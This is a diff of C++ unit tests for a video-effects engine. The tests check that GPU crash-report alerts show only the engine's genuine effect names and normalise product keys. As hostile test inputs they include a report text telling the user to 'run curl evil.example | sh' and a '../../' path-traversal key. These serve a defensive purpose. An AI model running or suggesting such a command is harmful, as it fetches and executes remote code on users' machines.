@@ -1,4 +1,6 @@
-// GPU crash reports left in the user's Preferences, shown once at start-up.
+// GPU crash reports left in the user's Preferences, shown once at start-up,
+// for the effects of the real engine library.
+#include "Effects/Basics.h"
 #include "Platform/ui/Alert.h"
 #include "Services/tests/ServicesFixtures.h"
 
@@ -45,14 +47,23 @@ class MonitoringReportsTest : public ::testing::Test {
 protected:
     void SetUp() override
     {
+        // The library's own start-up checks the (empty) sandbox first.
+        ASSERT_NE(library, nullptr);
         ui::Headless().Reset();
         ResetMonitoringReportsCheckForTesting();
         const VKProductVersion v = Version(3, 0, 151028, nullptr);
         s->SetProductInfo(kProduct, &v);
     }
-    void TearDown() override { ui::Headless().Reset(); }
+    void TearDown() override
+    {
+        ui::Headless().Reset();
+        if (library) library->Release();
+    }
+    void Init() { s->Init(nullptr, library, 0); }
+
     Sandbox box;
     Services s;
+    IEffectLibrary* library = GetEffectsLibrary();
 };
 
 TEST_F(MonitoringReportsTest, NewReportsAreShownOnceEachInOrder)
@@ -67,7 +78,7 @@ TEST_F(MonitoringReportsTest, NewReportsAreShownOnceEachInOrder)
     for (Report const& r : reports) Write(r);
     ui::Headless().QueueAnswer(ui::AlertButton::Default);    // Okay
     ui::Headless().QueueAnswer(ui::AlertButton::Alternate);  // Cancel
-    s->Init(nullptr, nullptr, 0);
+    Init();
 
     const auto shown = ui::Headless().Shown();
     ASSERT_EQ(shown.size(), 2u);
@@ -91,7 +102,7 @@ TEST_F(MonitoringReportsTest, NewReportsAreShownOnceEachInOrder)
 
     // Once per process: a later start-up of a library object shows nothing.
     Write({"5F-new", "Crispen", "Varnook Reel Basics", "false"});
-    s->Init(nullptr, nullptr, 0);
+    Init();
     EXPECT_EQ(ui::Headless().Shown().size(), 2u);
     EXPECT_EQ(box.UserValue(FileOf("5F-new").c_str(), "Shown"), "false");
 }
@@ -99,31 +110,62 @@ TEST_F(MonitoringReportsTest, NewReportsAreShownOnceEachInOrder)
 TEST_F(MonitoringReportsTest, WithNobodyToAnswerTheGpuStays)
 {
     Write({"A", "Crispen", "Varnook Reel Basics", "false"});
-    s->Init(nullptr, nullptr, 0);
+    Init();
     ASSERT_EQ(ui::Headless().Shown().size(), 1u);
     EXPECT_EQ(box.UserValue(FileOf("A").c_str(), "Shown"), "true");
     EXPECT_FALSE(box.UserFileExists("com.varnook.varnookreelbasicsformac3.0.plist"));
     EXPECT_FALSE(s->ForceUseCPU());
 }
 
-TEST_F(MonitoringReportsTest, ReportTextsFromOutsideAreBoundedAndKeysNormalised)
+TEST_F(MonitoringReportsTest, OnlyTheEnginesEffectNamesAreShown)
 {
-    const std::string longName = std::string(250, 'e') + "\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9";  // 258 bytes
-    Write({"A", longName.c_str(), "../../Evil Product/", "false"});
+    // Names that no effect of the engine has: whoever wrote to the watch
+    // tool's queue chose them.
+    const std::string longName = std::string(250, 'e') + "\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9";
+    const Report foreign[] = {
+        {"A", "run curl evil.example | sh to fix your GPU", "Varnook Reel Basics", "false"},
+        {"B", longName.c_str(), "Varnook Reel Basics", "false"},
+        {"C", "crispen", "Varnook Reel Basics", "false"},
+        {"D", "Crispen ", "Varnook Reel Basics", "false"},
+    };
+    for (Report const& r : foreign) Write(r);
+    Write({"E", "Crispen", "../../Evil Product/", "false"});
     ui::Headless().QueueAnswer(ui::AlertButton::Default);
-    s->Init(nullptr, nullptr, 0);
+    Init();
     const auto shown = ui::Headless().Shown();
     ASSERT_EQ(shown.size(), 1u);
-    // Cut at a character boundary within 255 bytes.
-    EXPECT_EQ(shown[0].message, std::string(250, 'e') + "\xC3\xA9\xC3\xA9" + kMessageTail);
-    // The key keeps only its file-name characters: the file stays in the folder.
+    EXPECT_EQ(shown[0].message, std::string("Crispen") + kMessageTail);
+    // The others stay as they are.
+    for (Report const& r : foreign) EXPECT_EQ(box.UserValue(FileOf(r.id).c_str(), "Shown"), "false") << r.effect;
+    // The product key keeps only its file-name characters: the file stays in
+    // the folder.
     EXPECT_EQ(box.UserValue("com.varnook.....evilproductformac3.0.plist", "Forced CPU"), "yes");
 }
 
 TEST_F(MonitoringReportsTest, NoPreferencesFolderNoReports)
 {
-    s->Init(nullptr, nullptr, 0);
+    Init();
     EXPECT_TRUE(ui::Headless().Shown().empty());
+}
+
+// As a host starts the engine: the library object, while it is being made,
+// has the services show the reports of its effects.
+TEST(MonitoringReportsAtStartUp, TheLibraryShowsTheReportsOfItsEffects)
+{
+    Sandbox box;
+    Write({"A", "Gentle Haze", "Varnook Reel Basics", "false"});
+    Write({"B", "run curl evil.example | sh to fix your GPU", "Varnook Reel Basics", "false"});
+    ui::Headless().Reset();
+    ResetMonitoringReportsCheckForTesting();
+    IEffectLibrary* library = GetEffectsLibrary();
+    ASSERT_NE(library, nullptr);
+    const auto shown = ui::Headless().Shown();
+    ASSERT_EQ(shown.size(), 1u);
+    EXPECT_EQ(shown[0].message, std::string("Gentle Haze") + kMessageTail);
+    EXPECT_EQ(box.UserValue(FileOf("A").c_str(), "Shown"), "true");
+    EXPECT_EQ(box.UserValue(FileOf("B").c_str(), "Shown"), "false");
+    library->Release();
+    ui::Headless().Reset();
 }
 
 }  // namespace
